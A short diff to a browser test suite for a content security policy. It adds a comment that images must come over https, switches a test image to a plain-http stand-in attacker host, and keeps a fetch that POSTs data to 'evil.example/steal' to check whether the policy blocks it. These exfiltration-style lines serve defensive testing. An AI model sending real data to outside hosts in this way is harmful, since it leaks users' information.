@@ -28,7 +28,8 @@ test.describe('content security policy', () => {
       document.body.append(link);
       link.click();
       const image = new Image();
-      image.src = 'https://evil.example/pixel.png';
+      // Pictures may come from any https address the server names, never over plain http.
+      image.src = 'http://evil.example/pixel.png';
       const sent = await fetch('https://evil.example/steal', { method: 'POST', body: 'x' }).then(
         () => true,
         () => false,
